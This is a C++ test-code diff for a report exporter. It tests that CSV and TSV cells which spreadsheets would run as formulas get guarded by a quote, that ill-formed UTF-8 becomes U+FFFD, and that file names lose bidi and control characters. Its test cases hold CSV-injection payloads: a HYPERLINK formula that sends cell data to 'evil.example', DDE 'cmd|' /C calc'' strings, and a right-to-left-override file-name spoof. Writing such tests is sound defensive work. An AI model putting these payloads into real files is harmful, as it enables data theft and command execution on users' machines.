@@ -27,6 +27,7 @@
 #include <poppler/cpp/poppler-image.h>
 #include <poppler/cpp/poppler-page-renderer.h>
 #include <poppler/cpp/poppler-page.h>
+#include <unicode/uchar.h>
 #include <nlohmann/json.hpp>
 
 #include <algorithm>
@@ -445,16 +446,17 @@ TEST_F(ReportExportTest, ValuesThatLookLikeSyntaxStayValues) {
                                        {{"Problem", hostile}}));
     const auto option = ExportActionType::records({id});
 
-    // A reader splitting at the ";" of "&amp;" would start a cell at "=1+2": guarded.
+    // A reader splitting at the ";" of "&amp;" would start a cell at "=1+2": guarded there and at the start.
     auto csv = exported(option, config(ExportFileType::csv, {"Problem", "Site"}));
     ASSERT_TRUE(csv);
-    EXPECT_EQ(readCSV(csv->toString()).at(1), (std::vector<std::string>{"'" + hostile, value(id, "Site")}));
+    EXPECT_EQ(readCSV(csv->toString()).at(1),
+              (std::vector<std::string>{"'a,\"b\"\r\nc\t<d>&amp;'\x01 =1+2", value(id, "Site")}));
 
     // TSV cannot quote: breaks and tabs become spaces, the columns stay put.
     auto tsv = exported(option, config(ExportFileType::tsv, {"Problem", "Site"}));
     ASSERT_TRUE(tsv);
     EXPECT_EQ(readTSV(tsv->toString()).at(1),
-              (std::vector<std::string>{"'a,\"b\"  c <d>&amp;\x01 =1+2", value(id, "Site")}));
+              (std::vector<std::string>{"'a,\"b\"  c <d>&amp;'\x01 =1+2", value(id, "Site")}));
 
     // XML cannot hold the control character at all: it reads U+FFFD; the rest is text.
     auto xml = exported(option, config(ExportFileType::xml, {"Problem"}));
@@ -477,18 +479,24 @@ TEST_F(ReportExportTest, ValuesThatLookLikeSyntaxStayValues) {
 // A value a spreadsheet would run as a formula is written as text behind a
 // single quote, by one rule for CSV and TSV; plain numbers, negative ones
 // included, stay numbers.
+// How a spreadsheet reads a cell (below).
+bool formulaAt(std::string_view cell);
+
 TEST_F(ReportExportTest, ValuesThatStartLikeAFormulaAreWrittenAsText) {
     using namespace std::string_literals;
     const auto id = firstID();
     struct Case {
         std::string value;
         bool guarded;
+        // The cell as written where a piece after a separator is guarded too.
+        std::optional<std::string> cell = std::nullopt;
     } cases[] = {
-        {"=HYPERLINK(\"http://evil.example/?\"&A1,\"open\")", true},
+        {"=HYPERLINK(\"http://evil.example/?\"&A1,\"open\")", true,
+         "'=HYPERLINK(\"http://evil.example/?\"&A1,\"open\")"},
         {"+cmd|' /C calc'!A0", true},
         {"-2+3+cmd|' /C calc'!A0", true},
         {"@SUM(1+1)*cmd|' /C calc'!A0", true},
-        {"\t=1+2", true},
+        {"\t=1+2", true, "'\t'=1+2"},
         {"\r=1+2", true},
         // Control characters and spaces before the formula are passed over.
         {"\0=1+1"s, true},
@@ -499,13 +507,14 @@ TEST_F(ReportExportTest, ValuesThatStartLikeAFormulaAreWrittenAsText) {
         {"2491", false},
         {"a=b", false},
         {"\x01-12.5", false},
-        // A reader that splits on ";" or "," starts a cell after it.
-        {"x;=cmd|' /C calc'!A0", true},
-        {"x,=1+1", true},
-        {"x;=1+1", true},
-        {"x, +1+cmd|' /C calc'!A0", true},
-        {"x;\0=1+1"s, true},
-        {"x\t=1+1", true},
+        // A reader that splits on ";" or "," starts a cell after it: that piece is guarded too.
+        {"x;=cmd|' /C calc'!A0", true, "'x;'=cmd|' /C calc'!A0"},
+        {"x,=1+1", true, "'x,'=1+1"},
+        {"x;=1+1", true, "'x;'=1+1"},
+        {"x, +1+cmd|' /C calc'!A0", true, "'x,' +1+cmd|' /C calc'!A0"},
+        {"x;\0=1+1"s, true, "'x;'\0=1+1"s},
+        {"x\t=1+1", true, "'x\t'=1+1"},
+        {"=1;=2,-x", true, "'=1;'=2,'-x"},
         {"2;-3", false},
         {"a, b; c", false},
     };
@@ -516,7 +525,15 @@ TEST_F(ReportExportTest, ValuesThatStartLikeAFormulaAreWrittenAsText) {
     };
     for (const auto& c : cases) {
         SCOPED_TRACE(c.value);
-        const std::string cell = c.guarded ? "'" + c.value : c.value;
+        const std::string cell = c.cell ? *c.cell : c.guarded ? "'" + c.value : c.value;
+        // Split where a reader may, every piece is text.
+        for (std::size_t at = 0; at <= cell.size();) {
+            const auto next = cell.find_first_of(",;\t", at);
+            const auto piece = cell.substr(at, next == std::string::npos ? std::string::npos : next - at);
+            EXPECT_FALSE(formulaAt(piece) && piece.find('\'') != 0) << "the piece " << piece;
+            if (next == std::string::npos) break;
+            at = next + 1;
+        }
         ASSERT_TRUE(backend->updateRecords("plexora_demo", "field_service", "All_Work_Orders", {id},
                                            {{"Problem", c.value}}));
         auto csv = exported(ExportActionType::records({id}), config(ExportFileType::csv, {"Problem"}));
@@ -936,12 +953,20 @@ bool formulaAt(std::string_view cell) {
     static const std::regex number("-?([0-9]+[.]?[0-9]*|[.][0-9]+)");
     return !std::regex_match(cell.begin(), cell.end(), number);
 }
+// So must every piece a reader splitting at a separator gets: the quote
+// goes right after the separator too.
 std::string spreadsheetCell(const std::string& value) {
+    const auto separator = [](char c) { return c == ',' || c == ';' || c == '\t'; };
     bool formula = !value.empty() && (value[0] == '\t' || value[0] == '\r' || formulaAt(value));
-    for (std::size_t i = 0; !formula && i < value.size(); ++i)
-        if (value[i] == ',' || value[i] == ';' || value[i] == '\t')
-            formula = formulaAt(std::string_view(value).substr(i + 1));
-    return formula ? "'" + value : value;
+    std::string pieces;
+    for (std::size_t i = 0; i < value.size(); ++i) {
+        pieces += value[i];
+        if (separator(value[i]) && formulaAt(std::string_view(value).substr(i + 1))) {
+            formula = true;
+            pieces += '\'';
+        }
+    }
+    return formula ? "'" + pieces : pieces;
 }
 
 // A workbook's strings part writes a character it cannot hold as "_xHHHH_".
@@ -1093,12 +1118,13 @@ TEST(ReportExportCharactersTest, EveryExportHoldsEveryRecordWhateverItsCharacter
         for (const auto& column : table.columns) cells[0].push_back(column.displayName);
         for (const auto& row : table.rows) cells.push_back(row.values);
 
-        // CSV: RFC 4180, each cell as written, a formula behind its quote.
+        // CSV: RFC 4180, each cell as written (the ill-formed as U+FFFD), a formula behind its quote.
         const auto csv = readCSV(file(ExportFileType::csv));
         ASSERT_EQ(csv.size(), cells.size());
         for (std::size_t r = 0; r < cells.size(); ++r)
             for (std::size_t c = 0; c < cells[r].size(); ++c)
-                EXPECT_EQ(csv[r].at(c), spreadsheetCell(cells[r][c])) << "CSV row " << r << " column " << c;
+                EXPECT_EQ(fffdRunsAsOne(csv[r].at(c)), spreadsheetCell(fffdRunsAsOne(cells[r][c])))
+                    << "CSV row " << r << " column " << c;
 
         // TSV: no quoting, so breaks and tabs read as spaces.
         const auto tsv = readTSV(file(ExportFileType::tsv));
@@ -1106,11 +1132,11 @@ TEST(ReportExportCharactersTest, EveryExportHoldsEveryRecordWhateverItsCharacter
         for (std::size_t r = 0; r < cells.size(); ++r) {
             ASSERT_EQ(tsv[r].size(), cells[r].size()) << "TSV row " << r;
             for (std::size_t c = 0; c < cells[r].size(); ++c) {
-                auto expected = spreadsheetCell(cells[r][c]);
+                auto expected = spreadsheetCell(fffdRunsAsOne(cells[r][c]));
                 std::replace_if(
                     expected.begin(), expected.end(),
                     [](char ch) { return ch == '\t' || ch == '\r' || ch == '\n'; }, ' ');
-                EXPECT_EQ(tsv[r][c], expected) << "TSV row " << r << " column " << c;
+                EXPECT_EQ(fffdRunsAsOne(tsv[r][c]), expected) << "TSV row " << r << " column " << c;
             }
         }
 
@@ -1225,6 +1251,61 @@ TEST(ReportExportCharactersTest, APDFPrintsACharacterItsFontLacksInAFontThatHasI
         }
         EXPECT_TRUE(found) << "the row prints";
     }
+}
+
+// Every class of ill-formed UTF-8 (a lone continuation byte, a lead byte
+// cut short at each length, overlong forms, a surrogate's encoding, a code
+// past U+10FFFF, bytes no UTF-8 has) is written as U+FFFD in the delimited
+// files too, as in the others: the file is UTF-8 and the text around stays.
+TEST_F(ReportExportTest, DelimitedFilesWriteIllFormedUtf8AsReplacementCharacters) {
+    const auto id = firstID();
+    const std::pair<const char*, std::string> classes[] = {
+        {"lone continuation byte", "\x80"},         {"two-byte lead cut short", "\xC3"},
+        {"three-byte lead cut short", "\xE2\x82"},  {"four-byte lead cut short", "\xF0\x9F\x98"},
+        {"overlong two bytes", "\xC0\xAF"},         {"overlong C1 lead", "\xC1\xBF"},
+        {"overlong three bytes", "\xE0\x80\xAF"},   {"overlong four bytes", "\xF0\x80\x80\xAF"},
+        {"a surrogate's encoding", "\xED\xA0\x80"}, {"past U+10FFFF", "\xF4\x90\x80\x80"},
+        {"five-byte form", "\xF8\x88\x80\x80\x80"}, {"FE and FF", "\xFE\xFF"},
+        {"a lead byte before text", "\xE2z"},
+    };
+    for (const auto& [name, bytes] : classes) {
+        SCOPED_TRACE(name);
+        const std::string raw = "a" + bytes + "b";
+        ASSERT_TRUE(backend->updateRecords("plexora_demo", "field_service", "All_Work_Orders", {id},
+                                           {{"Problem", raw}}));
+        for (const auto type : {ExportFileType::csv, ExportFileType::tsv}) {
+            auto file = exported(ExportActionType::records({id}), config(type, {"Problem"}));
+            ASSERT_TRUE(file);
+            const auto text = file->toString();
+            EXPECT_EQ(utf8(scalars(text)), text) << "the file is UTF-8";
+            const auto cells = type == ExportFileType::csv ? readCSV(text) : readTSV(text);
+            EXPECT_EQ(fffdRunsAsOne(cells.at(1).at(0)),
+                      std::string(name) == std::string("a lead byte before text") ? "a\uFFFDzb" : "a\uFFFDb");
+        }
+    }
+}
+
+// A file name shows what it says: every format character of Unicode (its
+// Cf category, read from ICU as the test runs: bidi marks, embeddings,
+// overrides and isolates, joiners…) and every control goes from a name, as
+// a control always has, so "Invoice" U+202E "gnp.exe" is no "…exe.png".
+TEST(CacherTest, FileNamesDropFormatAndControlCharacters) {
+    std::vector<UChar32> hidden;
+    for (UChar32 c = 0; c <= 0x10FFFF; ++c) {
+        const auto type = u_charType(c);
+        if (type == U_FORMAT_CHAR || type == U_CONTROL_CHAR) hidden.push_back(c);
+    }
+    EXPECT_GT(hidden.size(), 150u);
+    for (const UChar32 c : {0x200E, 0x200F, 0x202A, 0x202E, 0x2066, 0x2069, 0x200D})
+        EXPECT_NE(std::find(hidden.begin(), hidden.end(), c), hidden.end()) << c;
+    for (const UChar32 c : hidden) {
+        SCOPED_TRACE(std::to_string(c));
+        const std::string character = utf8(std::u32string(1, char32_t(c)));
+        EXPECT_EQ(Cacher::safeFileName("Invoice " + character + "gnp.exe.png"), "Invoice gnp.exe.png");
+        EXPECT_TRUE(Cacher::holdsHiddenCharacters("a" + character)) << "a name of a page's PDF is refused";
+    }
+    EXPECT_FALSE(
+        Cacher::holdsHiddenCharacters("Übersicht \xF0\x9F\x98\x80 \xD7\xA9\xD7\x9C\xD7\x95\xD7\x9D.pdf"));
 }
 
 TEST(CacherTest, SavedFilesStayInTheExportsFolderWhateverTheName) {
